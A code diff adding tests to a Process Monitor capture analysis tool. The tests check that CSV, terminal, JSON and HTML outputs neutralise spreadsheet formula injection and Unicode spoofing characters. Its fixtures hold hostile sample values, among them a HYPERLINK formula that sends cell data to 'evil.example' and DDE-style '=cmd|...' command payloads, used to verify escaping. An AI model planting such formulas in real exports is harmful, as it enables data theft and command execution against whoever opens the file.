@@ -190,3 +190,138 @@ def test_rules_over_their_budget_are_skipped_with_the_reason(sigma, pml_file, tm
     got = run_limited(['hunt', pml_file(w), *rules, '--rule-seconds', '0'])
     assert got.returncode == 0
     assert b'  skipped: one: took longer than 0 s\n  skipped: two: took longer than 0 s\n' in got.stderr
+
+
+# -- safe text outputs ---------------------------------------------------------------
+
+FORMULAS = {
+    'process_name': '=HYPERLINK("http://evil.example/?"&A1,"click")',
+    'command_line': '+cmd /c calc',
+    'image_path': '-2+3',
+    'user': '@SUM(1)',
+    'company': '\tTAB',
+    'description': '\rCR',
+}
+RUN_KEY = 'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\=cmd|"/c calc"!A0'
+
+
+def formula_capture():
+    w = start_capture([dict(process_id=50, parent_process_index=0, **FORMULAS),
+                       dict(process_id=51, process_name='plain.exe', command_line='plain')])
+    w.add_event(0, EC_REGISTRY, REG_SET, thread_id=1, timestamp=99_000,
+                detail=reg_set_value(RUN_KEY, REG_SZ, '@evil'))
+    return w
+
+
+def csv_cells(data: bytes):
+    rows = list(csv.reader(io.StringIO(data.decode('utf-8'), newline='')))
+    return rows[0], [c for row in rows[1:] for c in row]
+
+
+@pytest.mark.parametrize('args', [
+    ['events', '{c}', '--format', 'csv'],
+    ['events', '{c}', '--format', 'csv', '--fields', 'process_name,path,src_ip'],
+    ['events', '{c}', '{c}', '--format', 'csv'],
+    ['processes', '{c}', '--format', 'csv'],
+    ['processes', '{c}', '--tree', '--format', 'csv'],
+    ['count', '{c}', '--by', 'process_name,path', '--format', 'csv'],
+    ['summary', 'processes', '{c}', '--format', 'csv'],
+    ['summary', 'registry', '{c}', '--format', 'csv'],
+    ['diff', '{b}', '{c}', '--format', 'csv'],
+    ['hunt', '{c}', '{r}', '--format', 'csv'],
+], ids=lambda a: ' '.join(a[:2] + a[4:]))
+def test_csv_cells_never_start_a_formula(pml_file, tmp_path, args):
+    pytest.importorskip('duckdb')
+    if args[0] == 'hunt':
+        pytest.importorskip('sigma')
+    names = {'c': pml_file(formula_capture()), 'b': pml_file(PmlWriter()),
+             'r': rule_file(tmp_path, 'any', 'sel:\n  Image|contains: "3"')}
+    argv = [a.format(**names) for a in args]
+    got = run_limited(argv)
+    assert got.returncode == 0, got.stderr.decode()
+    _, cells = csv_cells(got.stdout)
+    texts = set(FORMULAS.values()) | {RUN_KEY, '@evil'}
+    shown = [c for c in cells if c[1:] in texts or any(t in c for t in texts)]
+    assert shown, 'the hostile texts reach the output'
+    assert [c for c in cells if c[:1] in ('=', '+', '-', '@', '\t', '\r')] == []
+    assert any(c[:1] == "'" and c[1:].startswith(t) for c in cells for t in texts)
+
+    raw = run_limited(argv + ['--csv-raw'])
+    assert raw.returncode == 0, raw.stderr.decode()
+    _, raw_cells = csv_cells(raw.stdout)
+    assert any(c in texts for c in raw_cells)
+    assert [c for c in raw_cells if c[:1] == "'"] == []
+
+
+SPOOF = {'process_name': 'evil\u202egnp.exe', 'command_line': 'a\u200bb \x9b31m \u2066x\u2069',
+         'user': 'u\x85v', 'image_path': 'C:\\p\u2028q\u2029r.exe'}
+
+
+def spoof_capture():
+    return start_capture([dict(process_id=60, **SPOOF)])
+
+
+def test_terminal_tables_show_invisible_characters_as_escapes(pml_file):
+    path = pml_file(spoof_capture())
+    for argv in (['processes', path], ['processes', path, '--tree'],
+                 ['events', path, '--format', 'table', '--fields', 'process_name,user'],
+                 ['events', path, '--format', 'cards'],
+                 ['count', path, '--by', 'process_name'], ['show', path, '0'], ['tour', path]):
+        got = run_limited(argv)
+        assert got.returncode == 0, (argv, got.stderr.decode())
+        text = got.stdout.decode('utf-8')
+        assert 'evil\\u202egnp.exe' in text, argv
+        assert not any(c in text for c in '\u202e\u200b\x9b\u2066\u2069\x85\u2028\u2029'), argv
+
+
+def test_data_formats_keep_the_text_exact_and_json_lines_stay_strict(pml_file, tmp_path):
+    pq = pytest.importorskip('pyarrow.parquet')
+    path = pml_file(spoof_capture())
+    fields = 'process_name,command_line,user,image_path'
+    got = run_limited(['events', path, '--format', 'jsonl', '--fields', fields])
+    assert got.returncode == 0
+    (line,) = strict_lines(got.stdout)
+    assert {k: line[k] for k in SPOOF} == SPOOF
+    out = tmp_path / 'x.parquet'
+    assert run_limited(['events', path, '--output', str(out), '--fields', fields]).returncode == 0
+    assert {k: v[0] for k, v in pq.read_table(out).to_pydict().items() if k in SPOOF} == SPOOF
+    for argv in (['processes', path, '--format', 'json'], ['processes', path, '--tree', '--format', 'json'],
+                 ['show', path, '0', '--format', 'json']):
+        got = run_limited(argv)
+        value = strict_json(got.stdout)
+        first = value[0] if isinstance(value, list) else value
+        assert first['process_name'] == SPOOF['process_name']
+    for fmt in ('timesketch', 'ecs'):
+        got = run_limited(['events', path, '--format', fmt])
+        assert len(strict_lines(got.stdout)) == 1
+
+
+def test_json_lines_of_lone_surrogates_are_strict(pml_file):
+    # Lone surrogates in names, and in a detail, are written as the text
+    # the columns hold ("\ud800": backslash, u, four digits), never as the
+    # escape strict readers refuse.
+    w = start_capture([dict(process_id=70, process_name='x\ud800.exe', command_line='c\udfff')])
+    w.add_event(0, EC_REGISTRY, REG_SET, thread_id=1, timestamp=5,
+                detail=reg_set_value('HKCU\\k\udc00', REG_SZ, 'v\ud801'))
+    path = pml_file(w)
+    for argv in (['events', path, '--format', 'jsonl'],
+                 ['events', path, '--format', 'jsonl', '--fields', 'process_name,detail,src_ip'],
+                 ['events', path, path, '--format', 'jsonl']):
+        got = run_limited(argv)
+        assert got.returncode == 0, got.stderr.decode()
+        lines = strict_lines(got.stdout)
+        assert len(lines) == 2
+        assert {line['process_name'] for line in lines} == {'x\\ud800.exe'}
+        assert b'\\ud8' not in got.stdout.replace(b'\\\\ud8', b'')
+
+
+def test_the_report_shows_invisible_characters_and_carries_a_policy(pml_file, tmp_path):
+    pytest.importorskip('duckdb')
+    pytest.importorskip('jinja2')
+    out = tmp_path / 'r.html'
+    got = run_limited(['report', pml_file(spoof_capture()), '--output', str(out)])
+    assert got.returncode == 0, got.stderr.decode()
+    html = out.read_text(encoding='utf-8')
+    assert 'evil\\u202egnp.exe' in html
+    assert not any(c in html for c in '\u202e\u200b\x9b\u2066\u2069\x85\u2028\u2029')
+    assert '<meta http-equiv="Content-Security-Policy" content="default-src \'none\';' in html
